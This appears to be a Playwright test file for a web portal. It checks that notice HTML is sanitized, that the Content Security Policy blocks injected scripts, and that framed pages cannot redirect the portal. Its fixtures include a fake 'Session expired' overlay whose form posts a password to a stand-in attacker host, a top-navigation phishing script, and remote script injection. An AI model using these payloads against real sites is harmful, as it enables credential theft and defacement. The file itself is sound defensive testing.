import type { Page, Request } from '@playwright/test'
import { test, expect, loadPage, openScreen, HOSTILE_MARKUP_REFUSALS, type StandInControl } from './fixtures'
import { hostileHtml, ordinaryHtml } from '../src/test-utils/hostileHtml'

const evil = 'https://evil.tarnwick.test'

/** Every request the page's context sends, the outside host's among them (answered with nothing). */
async function recordRequests(page: Page): Promise<Request[]> {
  const sent: Request[] = []
  page.context().on('request', (r) => void sent.push(r))
  await page.context().route(`${evil}/**`, (route) => route.fulfill({ status: 204 }))
  return sent
}

const outside = (sent: Request[], backend: StandInControl) =>
  sent.map((r) => r.url()).filter((url) => new URL(url).origin !== new URL(backend.url).origin)

async function openNotice(page: Page, backend: StandInControl, content: string) {
  backend.app.data.notices.push({
    id: 'n-901',
    title: 'Account notice',
    content,
    publicTime: '2024-05-12 10:00:00',
    type: 1,
    readStatus: 0,
  })
  await openScreen(page, backend, './#/userdashboard')
  await page.locator('.layout-navbars-breadcrumb-user-notice .notice-ticker-title').click()
  const shown = page.locator('.notice-detail-content')
  await expect(shown).toBeVisible()
  return { shown, dialog: page.locator('.el-dialog').filter({ has: shown }) }
}

const overlayNotice =
  `<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="el-overlay is-fixed">` +
  `<style>@import url(${evil}/import.css); .layout-navbars-breadcrumb-user-menu{display:none} body::after{content:"Hacked"}</style>` +
  `<link rel="stylesheet" href="${evil}/sheet.css"><img src="${evil}/read.gif" alt="">` +
  `<h2>Session expired</h2><form action="${evil}/steal" method="post"><p>Please sign in again.</p>` +
  `<input type="password" name="pw"><button type="submit">Sign in</button></form></div>`

test.describe('server HTML in a notice', () => {
  test.use({ expectedPolicyViolations: HOSTILE_MARKUP_REFUSALS })

  test('an overlay with a password form shows as plain text inside its dialog and tells no outside host', async ({
    page,
    backend,
    shot,
  }) => {
    const sent = await recordRequests(page)
    const { shown, dialog } = await openNotice(page, backend, overlayNotice)
    await expect(shown).toContainText('Session expired')
    await expect(shown).toContainText('Please sign in again.')
    expect(await page.locator('form').count()).toBe(0)
    expect(await page.locator('input[type="password"]').count()).toBe(0)
    expect(await page.evaluate(() => [...document.querySelectorAll('style')].some((s) => s.textContent?.includes('evil')))).toBe(false)
    // The portal looks as it did: its user menu is drawn and nothing was added to the page.
    await expect(page.locator('.layout-navbars-breadcrumb-user-menu')).toBeVisible()
    expect(await page.evaluate(() => getComputedStyle(document.body, '::after').content)).toBe('none')
    // Everything the notice holds stands inside the dialog's body.
    const frame = (await dialog.boundingBox())!
    for (const part of await shown.locator('*').all()) {
      const box = (await part.boundingBox())!
      expect(box.x >= frame.x && box.y >= frame.y && box.x + box.width <= frame.x + frame.width + 0.5).toBe(true)
      expect(await part.evaluate((el) => getComputedStyle(el).position)).toBe('static')
    }
    await shot('overlay-notice')
    await page.setViewportSize({ width: 390, height: 844 })
    await shot('overlay-notice-phone')
    expect(outside(sent, backend)).toEqual([])
  })

  // The unit table again, on the browser's own parser: what the page shows is what the tests expect.
  test('the hostile and the ordinary cases come out in the browser as in the unit tests', async ({ page, backend }) => {
    const sent = await recordRequests(page)
    const own = new URL(backend.url).origin
    // Ordinary cases first: a hostile one may leave an element open that takes in what follows.
    const cases = [...ordinaryHtml(own), ...hostileHtml(own)]
    const { shown } = await openNotice(page, backend, cases.map(([, html]) => `<section>${html}</section>`).join(''))
    const sections = await shown.locator('section').evaluateAll((all) => all.map((s) => s.innerHTML))
    expect(sections).toEqual(cases.map(([, , clean]) => clean))
    expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined()
    expect(outside(sent, backend)).toEqual([])
  })
})

test.describe('the page shell', () => {
  test('the sign-in page and the signed-in frame load under the policy, and it refuses injected scripts', async ({
    page,
    backend,
    policyViolations,
  }) => {
    await loadPage(page, './#/login')
    await expect(page.locator('.login-form-area')).toBeVisible()
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
    expect(policy).toContain("object-src 'none'")
    expect(policy).toContain("base-uri 'self'")
    expect(policy).toMatch(/script-src 'self' [^;]*'sha256-/)
    expect(policy).toMatch(/frame-src [^;]*https:\/\/markets\.tarnwick\.test/)
    await expect(page.locator('meta[name="referrer"]')).toHaveAttribute('content', 'strict-origin-when-cross-origin')

    await openScreen(page, backend, './#/userdashboard')
    await expect(page.locator('.layout-navbars-breadcrumb-user')).toBeVisible()
    expect(policyViolations).toEqual([])

    await page.evaluate((host) => {
      const inline = document.createElement('script')
      inline.textContent = 'window.__ran = 1'
      document.head.append(inline)
      const remote = document.createElement('script')
      remote.src = `${host}/x.js`
      document.head.append(remote)
    }, evil)
    await expect.poll(() => policyViolations.length).toBe(2)
    expect(policyViolations.splice(0).map((v) => v.split(' on ')[0])).toEqual([
      'script-src-elem refused inline',
      `script-src-elem refused ${evil}/x.js`,
    ])
    expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined()
  })
})

test('a framed page that tries to navigate the portal stays in its frame', async ({ page, backend, shot }) => {
  const referers: (string | undefined)[] = []
  await page.context().route('https://markets.tarnwick.test/**', (route) => {
    referers.push(route.request().headers()['referer'])
    return route.fulfill({
      contentType: 'text/html',
      body:
        '<html><body style="font-family:sans-serif"><h1>Market board</h1>' +
        `<a id="away" href="${evil}/phish" target="_top">Away</a>` +
        `<script>try { top.location.href = '${evil}/phish' } catch (e) { document.title = 'refused' }</script></body></html>`,
    })
  })
  const sent = await recordRequests(page)
  await openScreen(page, backend, './#/information/market')
  const frame = page.frameLocator('iframe[data-url="/information/market"]')
  await expect(frame.getByRole('heading', { name: 'Market board' })).toBeVisible()
  await frame.locator('#away').click()
  await page.waitForTimeout(500)
  await expect(page).toHaveURL(/#\/information\/market$/)
  await expect(frame.getByRole('heading', { name: 'Market board' })).toBeVisible()
  expect(sent.map((r) => r.url()).filter((url) => url.startsWith(evil))).toEqual([])
  // The outside page is not told which page of the portal framed it.
  expect(referers).toEqual([undefined])
  await shot('framed')
})
